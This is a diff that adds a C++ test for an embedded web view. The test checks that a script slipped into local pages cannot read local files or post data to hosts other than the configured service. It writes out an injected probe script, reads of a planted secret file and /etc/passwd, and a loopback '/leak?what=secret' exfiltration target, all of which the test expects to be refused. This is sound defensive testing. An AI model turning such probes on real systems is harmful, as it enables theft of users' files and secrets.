@@ -12,6 +12,8 @@
 #include <cctype>
 #include <filesystem>
 #include <fstream>
+#include <functional>
+#include <iterator>
 #include <string>
 
 #include "host_sdk/web/engine/tests/support/page_view_harness.h"
@@ -56,6 +58,121 @@ TEST(WebEngineViewDisplayTest, ScriptCallsReturnAfterThePagesCommandsArrived) {
     ASSERT_TRUE(WaitUntil([&] { return sink.navigations.size() >= 2; }));
     EXPECT_EQ(sink.navigations.back(), L"https://example.invalid/away");
     EXPECT_EQ(view->GetAddress().Find(L"file://"), 0);
+  }
+  std::filesystem::remove_all(folder);
+}
+
+// A script that slipped into one of our pages (a value put into the page as
+// markup, say) tries to read local files and to post elsewhere: the view
+// gives local pages no file access, and each page's policy lets it connect
+// to the service the host named and nowhere else.
+TEST(WebEngineViewDisplayTest, ALocalPageReadsNoFileAndConnectsOnlyToItsService) {
+  EnsureApplication();
+  const auto folder = std::filesystem::temp_directory_path() / ("web_policy_" + std::to_string(::getpid()));
+  std::filesystem::remove_all(folder);
+  std::filesystem::create_directories(folder);
+  std::filesystem::copy(std::string(QV_SYSTEM_DIR) + "/pages", folder / "pages",
+                        std::filesystem::copy_options::recursive);
+  std::ofstream(folder / "secret.txt") << "the user's secret";
+  std::ofstream(folder / "pages" / "slip.js")
+      << "function probe(how, address) {\n"
+      << "  var read = function (t) { hostSend('read:' + address + ':' + t); };\n"
+      << "  var refused = function () { hostSend('refused:' + address); };\n"
+      << "  if (how === 'fetch') { fetch(address).then(function (r) { return r.text(); }).then(read, refused); return; }\n"
+      << "  try { var x = new XMLHttpRequest(); x.open('GET', address);\n"
+      << "        x.onload = function () { read(x.responseText); }; x.onerror = refused; x.send(); }\n"
+      << "  catch (e) { refused(); }\n"
+      << "}\n";
+
+  LoopbackServer service;
+  service.Routes().Get("/ok", [](const httplib::Request&, httplib::Response& res) {
+    res.set_header("Access-Control-Allow-Origin", "*");
+    res.set_content("service-ok", "text/plain");
+  });
+  std::atomic<int> leaked{0};
+  LoopbackServer elsewhere;
+  elsewhere.Routes().Get(".*", [&leaked](const httplib::Request&, httplib::Response& res) {
+    ++leaked;
+    res.set_header("Access-Control-Allow-Origin", "*");
+    res.set_content("posted", "text/plain");
+  });
+  const std::string secret = "file://" + (folder / "secret.txt").string();
+  const CString origin(Utf8ToWide(service.Origin()));
+
+  // A page of ours that lacks a policy still reads no file: the view refuses.
+  std::ofstream(folder / "pages" / "bare.htm")
+      << "<!DOCTYPE html><html><head><meta charset='utf-8'>"
+      << "<script src='qrc:///qtwebchannel/qwebchannel.js'></script>"
+      << "<script src='flickr/host_bridge.js'></script><script src='slip.js'></script></head><body></body></html>";
+  {
+    RecordingSink sink;
+    auto view = host_sdk::MakeWebEngineView(nullptr);
+    view->SetSink(&sink);
+    view->Navigate(CString(Utf8ToWide((folder / "pages" / "bare.htm").string())));
+    ASSERT_TRUE(WaitUntil([&] { return sink.loaded; }));
+    for (const char* how : {"fetch", "xhr"}) {
+      for (const std::string& address : {secret, std::string("file:///etc/passwd")}) {
+        SCOPED_TRACE(std::string("page without a policy: ") + how + " " + address);
+        sink.commands.clear();
+        ASSERT_TRUE(view->CallScript(L"probe", {CString(Utf8ToWide(how)), CString(Utf8ToWide(address))}));
+        ASSERT_TRUE(WaitUntil([&] { return !sink.commands.empty(); }));
+        EXPECT_EQ(sink.commands.front(), CString(Utf8ToWide("refused:" + address)));
+      }
+    }
+  }
+
+  const struct {
+    const char* page;
+    std::function<void(host_sdk::IPageView&)> setService;
+  } pages[] = {
+      {"flickr/search.htm", [&](host_sdk::IPageView& v) { v.CallScript(L"SetServiceAddress", {origin, origin}); }},
+      {"picasa/PicasaSearch.htm", [&](host_sdk::IPageView& v) { v.CallScript(L"SetFeedAddress", {origin}); }},
+      {"freesound/FreeSound_Search.htm", [&](host_sdk::IPageView& v) { v.CallScript(L"SetServerURL", {origin}); }},
+  };
+  for (const auto& page : pages) {
+    SCOPED_TRACE(page.page);
+    // The slip: one more script in the page, beside the page's own.
+    const auto file = folder / "pages" / page.page;
+    std::ifstream in(file);
+    std::string html((std::istreambuf_iterator<char>(in)), {});
+    html.replace(html.find("</head>"), 7, "<script src='../slip.js'></script></head>");
+    std::ofstream(file) << html;
+
+    RecordingSink sink;
+    auto view = host_sdk::MakeWebEngineView(nullptr);
+    view->SetSink(&sink);
+    view->Navigate(CString(Utf8ToWide(file.string())));
+    ASSERT_TRUE(WaitUntil([&] { return sink.loaded; }));
+    ASSERT_TRUE(sink.loadedOk);
+    page.setService(*view);
+    const struct {
+      const char* how;
+      std::string address;
+      bool answered;
+    } probes[] = {
+        {"fetch", secret, false},
+        {"xhr", secret, false},
+        {"fetch", "file:///etc/passwd", false},
+        {"xhr", "file:///etc/passwd", false},
+        {"fetch", elsewhere.Origin() + "/leak?what=secret", false},
+        {"xhr", elsewhere.Origin() + "/leak?what=secret", false},
+        {"fetch", service.Origin() + "/ok", true},
+        {"xhr", service.Origin() + "/ok", true},
+    };
+    for (const auto& probe : probes) {
+      SCOPED_TRACE(std::string(probe.how) + " " + probe.address);
+      sink.commands.clear();
+      ASSERT_TRUE(view->CallScript(L"probe", {CString(Utf8ToWide(probe.how)), CString(Utf8ToWide(probe.address))}));
+      const CString read(Utf8ToWide("read:" + probe.address + ":"));
+      const CString refused(Utf8ToWide("refused:" + probe.address));
+      ASSERT_TRUE(WaitUntil([&] { return !sink.commands.empty(); }));
+      const CString& said = sink.commands.front();
+      if (probe.answered)
+        EXPECT_EQ(said, read + L"service-ok");
+      else
+        EXPECT_EQ(said, refused) << WideToUtf8(said.View());
+    }
+    EXPECT_EQ(leaked, 0);
   }
   std::filesystem::remove_all(folder);
 }
